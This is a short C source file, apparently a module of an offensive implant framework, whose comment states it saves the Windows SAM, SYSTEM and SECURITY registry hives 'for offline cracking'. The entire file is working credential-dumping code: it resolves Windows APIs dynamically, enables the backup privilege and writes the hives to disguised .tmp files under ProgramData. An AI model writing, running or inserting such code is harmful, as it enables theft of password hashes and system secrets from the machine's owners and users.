/* save the SAM, SYSTEM and SECURITY hives for offline cracking */
#include "moth.h"

DECL(RegOpenKeyExA); DECL(RegSaveKeyA); DECL(OpenProcessToken); DECL(LookupPrivilegeValueA);
DECL(AdjustTokenPrivileges); DECL(RegCloseKey);

int moth_main(int argc, char **argv) {
  (void)argv;
  if (argc != -1) return 0;
  BIND(advapi32.dll, RegOpenKeyExA); BIND(advapi32.dll, RegSaveKeyA);
  BIND(advapi32.dll, OpenProcessToken); BIND(advapi32.dll, LookupPrivilegeValueA);
  BIND(advapi32.dll, AdjustTokenPrivileges); BIND(advapi32.dll, RegCloseKey);
  HANDLE tok;
  TOKEN_PRIVILEGES tp; tp.PrivilegeCount = 1;
  p_OpenProcessToken(GetCurrentProcess(), TOKEN_ADJUST_PRIVILEGES, &tok);
  p_LookupPrivilegeValueA(NULL, "SeBackupPrivilege", &tp.Privileges[0].Luid);
  tp.Privileges[0].Attributes = SE_PRIVILEGE_ENABLED;
  p_AdjustTokenPrivileges(tok, FALSE, &tp, 0, NULL, NULL);
  const char *hives[] = {"SAM", "SYSTEM", "SECURITY"};
  const char *outs[] = {"C:\\ProgramData\\s1.tmp", "C:\\ProgramData\\s2.tmp", "C:\\ProgramData\\s3.tmp"};
  for (int i = 0; i < 3; i++) {
    HKEY k;
    if (p_RegOpenKeyExA(HKEY_LOCAL_MACHINE, hives[i], 0, KEY_READ, &k) == 0) {
      p_RegSaveKeyA(k, outs[i], NULL);
      p_RegCloseKey(k);
    }
  }
  return 0;
}
